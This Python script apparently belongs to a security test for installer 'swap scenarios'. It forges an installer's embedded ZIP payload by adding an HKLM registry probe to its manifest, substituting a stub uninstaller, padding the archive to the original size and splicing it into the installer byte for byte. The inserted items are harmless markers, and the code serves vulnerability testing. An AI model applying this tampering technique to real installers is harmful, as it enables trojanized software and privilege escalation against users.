#!/usr/bin/env python3
"""A user's forgery of the shipped payload, for the swap scenarios.

craft_payload.py --installer <exe> --payload <zip> --out <folder>

Writes into <folder>:
  Install.xml     the payload's manifest with one more registry item: an HKLM probe value;
  Varnu.zip       the payload with that manifest and another uninst.exe, padded to the
                  payload's exact size;
  CraftedSetup.exe  the installer with Varnu.zip in place of its payload, byte for byte
                  at the same offset, so that a reader of the installer's file at the
                  resource's place reads the forgery whole.
"""
import argparse
import io
import os
import sys
import zipfile

PROBE_ITEM = ('<Registrys>\r\n    <Item Root="HKEY_LOCAL_MACHINE" Path="Software\\VarnuSwapProbe" '
              'Key="Crafted" Value="1" Opreation="ADD" cover="TRUE" />\r\n</Registrys>\r\n')
CRAFTED_UNINSTALLER = b"MZ a user's program under the uninstaller's name\r\n"
PADDING_NAME = "varnu/padding.bin"


def crafted_manifest(original):
    return original.rstrip(b"\r\n") + b"\r\n" + PROBE_ITEM.encode("utf-8")


def build(members, padding, comment):
    out = io.BytesIO()
    with zipfile.ZipFile(out, "w") as archive:
        for info, data in members:
            archive.writestr(info, data, compress_type=info.compress_type)
        if padding is not None:
            info = zipfile.ZipInfo(PADDING_NAME, date_time=(2020, 1, 1, 0, 0, 0))
            archive.writestr(info, b"\0" * padding, compress_type=zipfile.ZIP_STORED)
        archive.comment = b" " * comment
    return out.getvalue()


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--installer", required=True)
    parser.add_argument("--payload", required=True)
    parser.add_argument("--out", required=True)
    args = parser.parse_args()

    payload = open(args.payload, "rb").read()
    installer = open(args.installer, "rb").read()
    at = installer.find(payload)
    if at < 0 or installer.find(payload, at + 1) >= 0:
        sys.exit("the payload does not lie once in the installer")

    members = []
    manifest = None
    with zipfile.ZipFile(io.BytesIO(payload)) as archive:
        for info in archive.infolist():
            data = archive.read(info)
            name = info.filename.lower()
            if name == "varnu/install.xml":
                data = manifest = crafted_manifest(data)
            elif name == "varnu/uninst.exe":
                data = CRAFTED_UNINSTALLER
            members.append((info, data))
    if manifest is None:
        sys.exit("the payload holds no manifest")

    # Same size as the payload: a stored member fills the room, the archive comment
    # takes up what is left of it.
    bare = len(build(members, None, 0))
    room = len(payload) - bare
    overhead = 30 + 46 + 2 * len(PADDING_NAME)
    if room < 0:
        sys.exit("the forgery is larger than the payload")
    crafted = build(members, None, room) if room <= 0xFFFF else build(members, room - overhead, 0)
    if len(crafted) != len(payload):
        sys.exit(f"the forgery has {len(crafted)} bytes, the payload {len(payload)}")

    os.makedirs(args.out, exist_ok=True)
    with open(os.path.join(args.out, "Install.xml"), "wb") as f:
        f.write(manifest)
    with open(os.path.join(args.out, "Varnu.zip"), "wb") as f:
        f.write(crafted)
    with open(os.path.join(args.out, "CraftedSetup.exe"), "wb") as f:
        f.write(installer[:at] + crafted + installer[at + len(payload):])


if __name__ == "__main__":
    main()
